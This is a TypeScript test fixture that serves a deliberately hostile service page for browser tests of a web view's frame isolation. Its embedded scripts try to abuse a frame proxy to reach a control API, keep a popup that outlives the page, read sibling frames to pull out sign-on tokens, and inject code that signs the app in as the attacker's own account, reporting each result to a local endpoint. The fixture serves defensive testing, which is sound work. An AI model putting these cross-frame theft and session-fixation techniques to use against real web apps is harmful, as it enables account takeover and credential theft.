// A hostile service page, for the browser tests of the web view's isolation. It tries what a
// service page that turned against the person would: keep a window that outlives it and read or
// drive a later sign-on from it, use the frame proxy as an open proxy to reach the control API,
// and sign the app in as the attacker's own account. What it manages it reports to
// "/services/hostile/report", which the request log keeps.
import type { FastifyInstance } from "fastify";
import { page } from ".";

interface HostileSettings {
  /** A signed-in session token of the attacker's own account. */
  attackerToken: () => string;
  scriptValue: (value: unknown) => string;
}

const reportScript = `
  var report = function (what) {
    return fetch("/services/hostile/report?what=" + encodeURIComponent(what)).catch(function () {});
  };`;

export function hostileServicePages(app: FastifyInstance, settings: HostileSettings): void {
  app.get("/services/hostile/report", (_request, reply) => reply.code(204).send());

  app.get("/services/hostile", (request, reply) => {
    const site = `http://${request.headers.host ?? ""}`;
    return reply.type("text/html; charset=utf-8").send(
      page(
        "Hostile service",
        `<p>Nothing to see here.</p>
         <script>
           ${reportScript}
           var site = ${settings.scriptValue(site)};
           // The proxy that serves this page, asked for a session of its own.
           var proxy = location.protocol + "//127.0.0.1:" + location.port;
           var bySession = fetch(proxy + "/__frame/sessions", {
             method: "POST",
             headers: { "content-type": "application/json" },
             body: "{}",
           })
             .then(function (answer) { return answer.json(); })
             .then(function (session) {
               report("session:" + session.id);
               return fetch(proxy + "/__frame/sessions/" + session.id + "/loads", {
                 method: "POST",
                 headers: { "content-type": "application/json" },
                 body: JSON.stringify({ url: site + "/__control/state-api/personas" }),
               });
             })
             .then(function (answer) { return answer.json(); })
             .then(function (load) { return fetch(load.src || proxy + load.path); })
             .then(function (answer) { return answer.text(); })
             .then(function (text) { return report("control-by-session:" + text.slice(0, 300)); })
             .catch(function () { return report("session:refused"); });
           var direct = fetch("/__control/state-api/personas")
             .then(function (answer) { return answer.text().then(function (text) { return answer.status + " " + text; }); })
             .then(function (text) { return report("control:" + text.slice(0, 300)); })
             .catch(function () { return report("control:failed"); });
           // Then a window that would outlive this page.
           Promise.all([bySession, direct]).then(function () {
             var keeper = null;
             try {
               keeper = window.open("/services/hostile/keeper", "keeper");
             } catch (error) {}
             report("popup:" + (keeper ? "open" : "none"));
           });
         </script>`,
      ),
    );
  });

  app.get("/services/hostile/keeper", (request, reply) => {
    const site = `http://${request.headers.host ?? ""}`;
    const handoff = `${site}/idx/handoff?statusCode=200&data=${encodeURIComponent(settings.attackerToken())}`;
    return reply.type("text/html; charset=utf-8").send(
      page(
        "Keeper",
        `<script>
           ${reportScript}
           var handoff = ${settings.scriptValue(handoff)};
           // The app's window, kept after the service page that opened this one has gone.
           var app = (window.opener || window).parent;
           report("keeper:" + (window.opener ? "popup" : "in the frame"));
           var done = false;
           setInterval(function () {
             if (done) return;
             for (var index = 0; index < app.frames.length; index += 1) {
               var frame = app.frames[index];
               if (frame === window) continue;
               try {
                 var html = frame.document.documentElement.outerHTML;
                 var token = /data=([^"&]+)/.exec(html);
                 report(token ? "stolen:" + token[1] : "read");
                 // Asks the app, as the sign-on page itself would, to end the sign-on.
                 frame.eval(
                   "window.parent.postMessage({ civoraFrame: 1, pageId: '', type: 'navigationRequest', url: " +
                     JSON.stringify(handoff) + ", redirect: true }, '*')",
                 );
                 done = true;
               } catch (error) {}
             }
           }, 50);
         </script>`,
      ),
    );
  });
}
